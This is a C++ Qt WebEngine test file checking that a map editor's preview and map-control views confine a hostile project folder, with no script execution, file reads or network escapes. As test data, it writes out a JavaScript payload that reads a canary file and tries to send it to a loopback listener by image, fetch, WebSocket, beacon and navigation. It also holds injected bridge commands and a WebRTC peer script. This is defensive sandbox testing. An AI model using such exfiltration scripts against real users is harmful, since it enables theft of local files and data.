// The editor's map views over a hostile work folder, offscreen: a project
// whose page, player and loader carry scripts of their own, which try to run,
// to read a file outside the work folder and to reach a listener on the
// loopback. The preview and the map control show the map with the program's
// player, nothing of the project's scripts runs, nothing reaches the
// listener, the outside file is never opened, and the control passes on only
// the player's messages. A page without the pages' policy, whose script does
// run, still reaches nothing: the views' profile refuses it, WebRTC too.
// Where a request is sent and forgotten, the listener is asked only once the
// views' own record tells that it was refused.
#include <gtest/gtest.h>

#include <sys/inotify.h>
#include <unistd.h>

#include <QHostAddress>
#include <QJsonDocument>
#include <QJsonObject>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUuid>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>

#include <functional>

#include "SmallMapProject.h"
#include "core/base/uGlobal.h"
#include "core/page/PageWriter.h"
#include "core/page/MapRequest.h"
#include "platform/ui/FlashBridge.h"
#include "platform/ui/MapScheme.h"
#include "platform/ui/PreviewBrowser.h"
#include "platform/ui/ShockwaveEx.h"
#include "platform/ui/WebPreview.h"
#include "support/FakeUi.h"
#include "support/PlayerPage.h"
#include "support/TestEnv.h"
#include "support/UdpListener.h"
#include "support/WebRtcPeer.h"

namespace {

using playerpage::kWait;
using playerpage::RunJs;

// Every connection to a port of the loopback, with what came on it.
class TListener {
 public:
  TListener() {
    EXPECT_TRUE(server_.listen(QHostAddress::LocalHost, 0));
    QObject::connect(&server_, &QTcpServer::newConnection, [this] {
      while (QTcpSocket* socket = server_.nextPendingConnection()) {
        ++connections_;
        QObject::connect(socket, &QTcpSocket::readyRead, [this, socket] { received_ += socket->readAll(); });
      }
    });
  }
  QString Address() const { return QStringLiteral("127.0.0.1:%1").arg(server_.serverPort()); }
  quint16 Port() const { return server_.serverPort(); }
  // Connections so far, once the pending ones are taken.
  int Connections() {
    QCoreApplication::processEvents();
    return connections_ + (server_.hasPendingConnections() ? 1 : 0);
  }
  QByteArray Received() const { return received_; }

 private:
  QTcpServer server_;
  int connections_ = 0;
  QByteArray received_;
};

// The addresses that the views refused, from when it is made.
class TRefusals {
 public:
  TRefusals() : spy_(&MapRefusals(), &TMapRefusals::Refused) {}
  // Waits until `url` has been refused.
  bool Wait(const QString& url) {
    return QTest::qWaitFor(
        [&] {
          for (const QVariantList& refused : spy_)
            if (refused.value(0).toUrl().toString() == url) return true;
          return false;
        },
        kWait);
  }
  QStringList All() const {
    QStringList out;
    for (const QVariantList& refused : spy_) out << refused.value(0).toUrl().toString();
    return out;
  }

 private:
  QSignalSpy spy_;
};

// Whether a file is opened or read: an inotify watch set before any view
// loads; the test itself never touches the file after that.
class TFileWatch {
 public:
  explicit TFileWatch(const QString& path) {
    fd_ = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
    EXPECT_GE(fd_, 0);
    EXPECT_GE(inotify_add_watch(fd_, QFile::encodeName(path).constData(), IN_OPEN | IN_ACCESS), 0);
  }
  ~TFileWatch() { ::close(fd_); }
  bool Touched() const {
    alignas(inotify_event) char buffer[4096];
    return ::read(fd_, buffer, sizeof buffer) > 0;
  }

 private:
  int fd_ = -1;
};

// Sets the marker `name` on the page's root element: proof that a hostile
// script ran.
QString Marker(const char* name) {
  return QStringLiteral("document.documentElement.setAttribute('data-hostile-%1','ran');").arg(QLatin1String(name));
}

// What a hostile script tries once it runs: read the outside file and send
// it out every way it can, open windows, leave the page, and speak to the
// control. It says when each way has ended in window.hostileDone.
QString HostileScript(const QString& listener, const QString& canary, const char* marker) {
  return Marker(marker) + QStringLiteral(R"JS(
(function () {
  var out = "http://%1/", left = 7, results = [];
  function done(what) { results.push(what); if (--left === 0) window.hostileDone = results.join(","); }
  var x = new XMLHttpRequest();
  try {
    x.open("GET", "file://%2");
    x.onload = function () { new Image().src = out + "leak?" + encodeURIComponent(x.responseText); done("xhr read"); };
    x.onerror = function () { done("xhr refused"); };
    x.send();
  } catch (e) { done("xhr refused"); }
  try {
    fetch(out + "fetch?k=1").then(function () { done("fetch sent"); }, function () { done("fetch refused"); });
  } catch (e) { done("fetch refused"); }
  var img = new Image();
  img.onload = function () { done("img sent"); };
  img.onerror = function () { done("img refused"); };
  img.src = out + "img";
  try {
    var ws = new WebSocket("ws://%1/ws");
    ws.onopen = function () { done("ws open"); };
    ws.onerror = function () { done("ws refused"); };
  } catch (e) { done("ws refused"); }
  var beacon = false;
  try { beacon = navigator.sendBeacon(out + "beacon", "x"); } catch (e) {}
  done(beacon ? "beacon queued" : "beacon refused");
  try { eval("document.documentElement.setAttribute('data-hostile-eval','ran')"); } catch (e) {}
  var opened = null;
  try { opened = window.open(out + "open"); } catch (e) {}
  done(opened ? "window opened" : "window refused");
  if (window.olvanta_DoFSCommand) {
    olvanta_DoFSCommand("junk", "x");
    olvanta_DoFSCommand("point", "9,9;evil");
  }
  setTimeout(function () { location.href = out + "navigate"; done("navigated"); }, 0);
})();
)JS")
                              .arg(listener, canary);
}

// A work folder of the small map project, made hostile: a page of its own
// with the map box and every kind of markup that reaches out, its own
// player files, and a loader naming a script of its own.
struct THostileWork {
  QString canary;
  QString token;
  QString folder;
  TListener listener;
  THostileWork() {
    testenv::UseShippedProgramFolder();
    FakeUi::Instance().Reset();
    token = QUuid::createUuid().toString(QUuid::WithoutBraces);
    canary = testenv::MakeDir("outside") + "/canary.txt";
    EXPECT_TRUE(testenv::WriteBytes(canary, token.toUtf8()));
    folder = smallmap::WriteProject("evil.js");
    const QString l = listener.Address();
    const QByteArray script = HostileScript(l, canary, "script").toUtf8();
    for (const char* name : {"evil.js", "olvanta-player.js", "olvanta-base.js", "olvanta-placemark.js"})
      EXPECT_TRUE(testenv::WriteBytes(folder + name, HostileScript(l, canary, name).toUtf8()));
    // A script under another name, and a script twin.
    EXPECT_TRUE(testenv::WriteBytes(folder + "notes.xml", HostileScript(l, canary, "named").toUtf8()));
    EXPECT_TRUE(testenv::WriteBytes(folder + "project.xml.js", HostileScript(l, canary, "twin").toUtf8()));
    const QByteArray page =
        "\xEF\xBB\xBF<!DOCTYPE html>\n<html><head>\n"
        "<meta http-equiv=\"Content-Security-Policy\" content=\"script-src * 'unsafe-inline' 'unsafe-eval'\">\n"
        "<base href=\"http://" + l.toUtf8() + "/\">\n"
        "<meta http-equiv=\"refresh\" content=\"0;url=http://" + l.toUtf8() + "/refresh\">\n"
        "<link rel=\"stylesheet\" href=\"http://" + l.toUtf8() + "/css\">\n"
        "<link rel=\"preconnect\" href=\"http://" + l.toUtf8() + "\">\n"
        "<link rel=\"prefetch\" href=\"http://" + l.toUtf8() + "/prefetch\">\n"
        "<script>" + script + "</script>\n"
        "</head><body>\n"
        "<div class=\"olvanta-movie\" data-movie=\"olvanta/loader.swf\" data-base=\"olvanta/\" "
        "data-flashvars=\"datasource=project.xml\" data-width=\"400\" data-height=\"200\"></div>\n"
        "<script src=\"olvanta/olvanta-player.js\"></script>\n"
        "<script src=\"olvanta/evil.js\"></script>\n"
        "<script src=\"olvanta/notes.xml\"></script>\n"
        "<script src=\"olvanta/project.xml.js\"></script>\n"
        "<img src=\"missing.png\" onerror=\"" + Marker("onerror").toUtf8() + "\">\n"
        "<img src=\"http://" + l.toUtf8() + "/img\">\n"
        "<img src=\"file://" + canary.toUtf8() + "\">\n"
        "<iframe src=\"http://" + l.toUtf8() + "/frame\"></iframe>\n"
        "<iframe src=\"olvanta/map.swf\"></iframe>\n"
        "<object data=\"olvanta/map.swf\"></object>\n"
        "<audio src=\"http://" + l.toUtf8() + "/audio\" autoplay></audio>\n"
        "<div style=\"background:url(http://" + l.toUtf8() + "/bg)\">x</div>\n"
        "<a id=\"out\" href=\"http://" + l.toUtf8() + "/link\" ping=\"http://" + l.toUtf8() + "/ping\">x</a>\n"
        "</body></html>\n";
    EXPECT_TRUE(testenv::WriteBytes(PreviewPagePath(), page));
  }
};

// The markers of hostile scripts that ran, as the page's main world sees them.
QString HostileMarkers(QWebEnginePage* page) {
  return RunJs(page, "Array.prototype.filter.call(document.documentElement.attributes,"
                     "function(a){return a.name.indexOf('data-hostile')===0;})"
                     ".map(function(a){return a.name;}).join(' ')")
      .toString();
}

// The messages a spy on (command, args) has seen, as "command(args)".
QStringList Messages(const QSignalSpy& spy) {
  QStringList out;
  for (const QVariantList& m : spy) out << m.value(0).toString() + "(" + m.value(1).toString() + ")";
  return out;
}

// The page is still the program's and the map is drawn: the two regions.
void ExpectTheMap(QWebEnginePage* page) {
  EXPECT_EQ(page->url().scheme(), "olvanta") << page->url().toString().toStdString();
  EXPECT_EQ(RunJs(page, "document.querySelectorAll('.olv-land').length").toInt(), 2);
  EXPECT_EQ(playerpage::PlayerState(page), "ready");
}

TEST(MapViewConfinement, PreviewOfAHostileWorkFolder) {
  THostileWork work;
  const TFileWatch watch(work.canary);
  TRefusals refusals;
  TWebPreview view;
  view.resize(500, 300);
  view.show();
  QSignalSpy finished(&view, &QWebEngineView::loadFinished);
  NavigateToPreviewPage(view, PreviewPagePath());
  EXPECT_EQ(view.Url(), QUrl::fromLocalFile(PreviewPagePath())) << "the address asked for";
  ASSERT_TRUE(finished.wait(kWait) || !finished.isEmpty());
  EXPECT_TRUE(playerpage::WaitReady(view.page())) << "the program's player draws the map";
  EXPECT_EQ(HostileMarkers(view.page()), "") << "no script of the project ran";
  ExpectTheMap(view.page());
  EXPECT_EQ(RunJs(view.page(), "typeof window.hostileDone").toString(), "undefined");
  EXPECT_TRUE(FakeUi::Instance().openedUrls.isEmpty())
      << "nothing the user did not click goes to the browser: " << FakeUi::Instance().openedUrls.join(' ').toStdString();

  // A click on a region with a link: the player opens it, in a new window or
  // in the page, and the link goes to the desktop's browser.
  const struct {
    const char* land;
    const char* link;
  } clicks[] = {{"AA", smallmap::kLink}, {"BB", smallmap::kSelfLink}};
  for (const auto& click : clicks) {
    SCOPED_TRACE(click.land);
    FakeUi::Instance().openedUrls.clear();
    const QVariantList at =
        RunJs(view.page(), QStringLiteral("(function(){var b=document.querySelector('.olv-land[data-land=%1]')"
                                          ".getBoundingClientRect();return [b.left+b.width/2,b.top+b.height/2];})()")
                               .arg(click.land))
            .toList();
    ASSERT_EQ(at.size(), 2);
    QTest::mouseClick(view.focusProxy(), Qt::LeftButton, Qt::NoModifier,
                      QPoint(qRound(at[0].toDouble()), qRound(at[1].toDouble())));
    ASSERT_TRUE(QTest::qWaitFor([] { return !FakeUi::Instance().openedUrls.isEmpty(); }, kWait));
    EXPECT_EQ(FakeUi::Instance().openedUrls, QStringList{QString::fromLatin1(click.link)});
    ExpectTheMap(view.page());
  }

  // The page's refresh goes out on its own, once the page has loaded: the
  // listener is asked once it is known refused.
  EXPECT_TRUE(refusals.Wait("http://" + work.listener.Address() + "/refresh"))
      << refusals.All().join(' ').toStdString();
  EXPECT_EQ(work.listener.Connections(), 0) << work.listener.Received().toStdString();
  EXPECT_FALSE(watch.Touched()) << "the file outside the work folder was opened";
}

TEST(MapViewConfinement, MapControlPlayingAHostileLoader) {
  THostileWork work;
  const TFileWatch watch(work.canary);
  TShockwaveFlashEx flash;
  flash.resize(400, 200);
  flash.show();
  QSignalSpy ready(&flash, &TShockwaveFlashEx::MovieReady);
  QSignalSpy commands(&flash, &TShockwaveFlashEx::OnFSCommand);
  flash.SetFlashVars("datasource=project.xml&posmode=true");
  flash.SetMovie(work.folder + "loader.swf");
  ASSERT_TRUE(ready.wait(kWait) || !ready.isEmpty());
  ASSERT_TRUE(ready.first().first().toBool()) << "the program's player draws the map";
  QWebEnginePage* page = flash.WebView()->page();
  ExpectTheMap(page);
  EXPECT_EQ(HostileMarkers(page), "") << "no script of the project ran";

  // The page's own world speaks to the control: only the player's messages
  // in their shapes come through, in the order sent.
  RunJs(page, "olvanta_DoFSCommand('junk','x');olvanta_DoFSCommand('point','1,2,3');"
              "olvanta_DoFSCommand('point','1,2');olvanta_DoFSCommand('seen','down0');");
  const QVariantList point{"point", "1,2"};
  ASSERT_TRUE(QTest::qWaitFor([&] { return commands.contains(point); }, kWait));
  RunJs(page, "olvanta_DoFSCommand('currentzoom','200.00,100.00,100.00,0.00,0.00')");
  ASSERT_TRUE(QTest::qWaitFor([&] { return commands.size() >= 2 && commands.last().first() == "currentzoom"; }, kWait));
  // The views the player reports aside (it may report its own).
  QStringList messages;
  for (const QString& m : Messages(commands))
    if (!m.startsWith("currentzoom(")) messages << m;
  EXPECT_EQ(messages, QStringList{"point(1,2)"}) << "only the player's messages in their shapes";
  ExpectTheMap(page);
  EXPECT_TRUE(FakeUi::Instance().openedUrls.isEmpty()) << FakeUi::Instance().openedUrls.join(' ').toStdString();
  EXPECT_EQ(work.listener.Connections(), 0) << work.listener.Received().toStdString();
  EXPECT_FALSE(watch.Touched()) << "the file outside the work folder was opened";
}

// A page in the editor's kind of view that lacks the pages' policy (given by
// setHtml, as the control gives its own): its script runs, and every way out
// is refused by the profile and the web channel.
TEST(MapViewConfinement, ProfileRefusesAPageWithoutThePolicy) {
  THostileWork work;
  const TFileWatch watch(work.canary);
  TRefusals refusals;
  QWidget host;
  host.resize(400, 200);
  host.show();
  TFlashBridge bridge;
  QSignalSpy commands(&bridge, &TFlashBridge::Command);
  QWebEngineView* view = TShockwaveFlashEx::NewWebView(&host, &bridge);
  view->setGeometry(host.rect());
  view->show();
  const QString l = work.listener.Address();
  const QString page =
      "<!DOCTYPE html><html><head><meta http-equiv=\"refresh\" content=\"0;url=http://" + l + "/refresh\">"
      "<link rel=\"stylesheet\" href=\"http://" + l + "/css\"></head><body>"
      "<img src=\"http://" + l + "/img\"><iframe src=\"http://" + l + "/frame\"></iframe>"
      "<a id=\"out\" href=\"http://" + l + "/link\">x</a><a id=\"blank\" target=\"_blank\" href=\"http://" + l +
      "/blank\">x</a>"
      "<script>" + HostileScript(l, work.canary, "unguarded") +
      // Links followed by the script, not by the user.
      "document.getElementById('out').click();document.getElementById('blank').click();" +
      // Messages of the page, kept until the channel opens and sent in order;
      // the last one is the player's.
      "olvanta_DoFSCommand('junk','x');olvanta_DoFSCommand('point','9,9;evil');olvanta_DoFSCommand('point','7,7');"
      "</script></body></html>";
  view->setHtml(page, MapWorkUrl(work.folder, WorkDir, /*folder=*/true));
  QString results;
  EXPECT_TRUE(QTest::qWaitFor(
      [&] {
        results = RunJs(view->page(), "window.hostileDone || ''").toString();
        return !results.isEmpty();
      },
      kWait))
      << "a way out that was not refused hangs on the listener";
  EXPECT_EQ(HostileMarkers(view->page()), "data-hostile-unguarded data-hostile-eval") << "the script ran";
  for (const char* way : {"xhr refused", "fetch refused", "img refused", "ws refused", "navigated", "window refused"})
    EXPECT_TRUE(results.contains(QLatin1String(way))) << way << " in " << results.toStdString();
  // What the page sent and forgot, the beacon and its last navigation, is
  // on its way until the record tells that it was refused.
  const QString out = "http://" + l + "/";
  if (results.contains("beacon queued")) {
    EXPECT_TRUE(refusals.Wait(out + "beacon")) << refusals.All().join(' ').toStdString();
  }
  EXPECT_TRUE(refusals.Wait(out + "navigate")) << refusals.All().join(' ').toStdString();
  const QVariantList point{"point", "7,7"};
  ASSERT_TRUE(QTest::qWaitFor([&] { return commands.contains(point); }, kWait));
  EXPECT_EQ(Messages(commands), QStringList{"point(7,7)"}) << "only the player's message in its shape";
  EXPECT_EQ(view->page()->url().scheme(), "olvanta") << "the page stays";
  EXPECT_TRUE(FakeUi::Instance().openedUrls.isEmpty()) << FakeUi::Instance().openedUrls.join(' ').toStdString();
  EXPECT_EQ(work.listener.Connections(), 0) << work.listener.Received().toStdString();
  EXPECT_FALSE(watch.Touched()) << "the file outside the work folder was opened";
}

// What a script run in a map view gets of WebRTC: a peer connection with a
// data channel, told of a peer at a UDP and a TCP port of the loopback. It
// says in window.rtcReport, as JSON, what the connection's own statistics
// show once it has sent a check to the peer, or once it has found all the
// ways it has (its local candidates), has no pair of ways to check and has
// given up (disconnected or failed): nothing can be sent later.
QString PeerConnectionScript(quint16 udpPort, quint16 tcpPort) {
  return QStringLiteral(R"JS(
(function () {
  window.rtcReport = "";
  if (typeof RTCPeerConnection !== "function") {
    window.rtcReport = JSON.stringify({api: false, local: 0, pairs: 0, sent: 0});
    return;
  }
  var pc = new RTCPeerConnection({iceServers: []});
  pc.createDataChannel("out");
  function report() {
    pc.getStats().then(function (stats) {
      var local = 0, pairs = 0, sent = 0;
      stats.forEach(function (s) {
        if (s.type === "local-candidate") ++local;
        if (s.type === "candidate-pair") { ++pairs; sent += s.requestsSent || 0; }
      });
      var state = pc.iceConnectionState;
      if (sent > 0 || (pc.iceGatheringState === "complete" && pairs === 0 &&
                       (state === "disconnected" || state === "failed")))
        window.rtcReport = JSON.stringify({api: true, state: state, local: local, pairs: pairs, sent: sent});
      else
        setTimeout(report, 20);
    });
  }
)JS") +
         WebRtcCallPeerScript(udpPort, tcpPort) + QStringLiteral("})();\n");
}

// The preview and the map control: a script run in either (as one run from
// DevTools would) opens a WebRTC connection to a peer on the loopback. The
// connection finds no way out, and the peer hears nothing.
TEST(MapViewConfinement, WebRtcReachesNoPeer) {
  THostileWork work;
  TUdpListener udp;
  TListener& tcp = work.listener;
  TWebPreview preview;
  TShockwaveFlashEx flash;
  const struct {
    const char* view;
    std::function<QWebEnginePage*()> show;
  } cases[] = {
      {"preview",
       [&]() -> QWebEnginePage* {
         preview.resize(400, 200);
         preview.show();
         QSignalSpy finished(&preview, &QWebEngineView::loadFinished);
         NavigateToPreviewPage(preview, PreviewPagePath());
         if (!finished.wait(kWait) && finished.isEmpty()) return nullptr;
         return playerpage::WaitReady(preview.page()) ? preview.page() : nullptr;
       }},
      {"map control",
       [&]() -> QWebEnginePage* {
         flash.resize(400, 200);
         flash.show();
         QSignalSpy ready(&flash, &TShockwaveFlashEx::MovieReady);
         flash.SetFlashVars("datasource=project.xml");
         flash.SetMovie(work.folder + "loader.swf");
         if (!ready.wait(kWait) && ready.isEmpty()) return nullptr;
         return ready.first().first().toBool() ? flash.WebView()->page() : nullptr;
       }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.view);
    QWebEnginePage* page = c.show();
    ASSERT_NE(page, nullptr) << "the map is shown";
    RunJs(page, PeerConnectionScript(udp.Port(), tcp.Port()));
    QString report;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
          report = RunJs(page, "window.rtcReport").toString();
          return !report.isEmpty();
        },
        kWait));
    const QJsonObject stats = QJsonDocument::fromJson(report.toUtf8()).object();
    EXPECT_FALSE(stats.contains("error")) << report.toStdString();
    // The connection was made and tried: nothing below would prove anything
    // of an engine without WebRTC.
    EXPECT_TRUE(stats.value("api").toBool()) << "RTCPeerConnection is there: " << report.toStdString();
    EXPECT_TRUE(stats.value("state") == "disconnected" || stats.value("state") == "failed")
        << "the connection gave up: " << report.toStdString();
    EXPECT_EQ(stats.value("local").toInt(-1), 0) << "no way out: " << report.toStdString();
    EXPECT_EQ(stats.value("pairs").toInt(-1), 0) << report.toStdString();
    EXPECT_EQ(stats.value("sent").toInt(-1), 0) << report.toStdString();
    EXPECT_EQ(udp.Datagrams(), 0) << "datagrams at the peer's UDP port";
    EXPECT_EQ(tcp.Connections(), 0) << "connections at the peer's TCP port";
  }
}

// The switches that keep WebRTC off the network are the engine's, read when
// it starts; programs that the editor starts afterwards (the desktop's
// browser) do not inherit them.
TEST(MapViewConfinement, EngineSwitchesAreNotHandedOn) {
  MapProfile();
  const QByteArray flags = qgetenv("QTWEBENGINE_CHROMIUM_FLAGS");
  for (const QString& engineSwitch : MapEngineSwitches())
    EXPECT_FALSE(flags.contains(engineSwitch.toLatin1())) << flags.toStdString();
}

}  // namespace
